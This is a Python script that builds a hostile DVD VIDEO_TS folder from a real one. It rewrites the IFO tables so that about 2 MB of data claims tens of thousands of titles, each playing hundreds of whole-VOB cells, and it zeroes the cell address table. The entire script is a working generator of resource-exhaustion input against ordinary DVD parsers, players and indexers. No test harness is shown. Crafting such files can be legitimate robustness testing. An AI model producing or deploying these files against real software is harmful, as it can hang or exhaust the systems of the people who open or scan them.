#!/usr/bin/env python3
"""A VIDEO_TS folder that claims far more than it holds: from an authored
folder's first title set, a manager listing TITLES titles, each naming that
set's first title, whose program chain plays CELLS cells, each the whole of
its VOB. About 2 MB on disk; read as its tables claim, many hours of work.
    make_hostile_disc.py SOURCE_VIDEO_TS OUT_VIDEO_TS [TITLES [CELLS]]"""
import os
import shutil
import struct
import sys

SECTOR = 2048


def appended(data, table):
    """`data` with `table` in whole sectors after it, and the table's sector."""
    data = bytearray(data)
    data += bytes(-len(data) % SECTOR)
    at = len(data) // SECTOR
    data += table + bytes(-len(table) % SECTOR)
    return data, at


def main():
    source, out = sys.argv[1], sys.argv[2]
    titles = int(sys.argv[3]) if len(sys.argv) > 3 else 65535
    cells = int(sys.argv[4]) if len(sys.argv) > 4 else 255
    os.makedirs(out, exist_ok=True)
    vob = os.path.join(out, "VTS_01_1.VOB")
    shutil.copyfile(os.path.join(source, "VTS_01_1.VOB"), vob)
    vob_sectors = os.path.getsize(vob) // SECTOR

    with open(os.path.join(source, "VIDEO_TS.IFO"), "rb") as f:
        vmg = bytearray(f.read())
    struct.pack_into(">H", vmg, 0x3E, 1)  # one title set
    entries = b"".join(struct.pack(">BBHHBBI", 0x3C, 1, 1, 0, 1, 1, 0) for _ in range(titles))
    srpt = struct.pack(">HHI", titles, 0, 8 + len(entries) - 1) + entries
    vmg, at = appended(vmg, srpt)
    struct.pack_into(">I", vmg, 0xC4, at)
    with open(os.path.join(out, "VIDEO_TS.IFO"), "wb") as f:
        f.write(vmg)

    with open(os.path.join(source, "VTS_01_0.IFO"), "rb") as f:
        vts = bytearray(f.read())
    playback = b"".join(struct.pack(">BBBB4sIIII", 0, 0, 0, 0, b"\x00\x00\x01\x40", 0, 0, 0, vob_sectors - 1)
                        for _ in range(cells))
    position = b"".join(struct.pack(">HBB", 1, 0, 1) for _ in range(cells))
    pgc = bytearray(0xEC)
    pgc[2], pgc[3] = 1, cells
    pgc[4:8] = b"\x00\x00\x01\x40"
    struct.pack_into(">HH", pgc, 0xE8, 0xEC, 0xEC + len(playback))
    pgc += playback + position
    # Both titles of the set play the one chain.
    pgcit = struct.pack(">HHI", 2, 0, 24 + len(pgc) - 1) + struct.pack(">II", 0x81000000, 24) * 2 + bytes(pgc)
    vts, at = appended(vts, pgcit)
    struct.pack_into(">I", vts, 0xCC, at)
    struct.pack_into(">I", vts, 0xE0, 0)  # no cell address table to hold them to
    with open(os.path.join(out, "VTS_01_0.IFO"), "wb") as f:
        f.write(vts)


main()
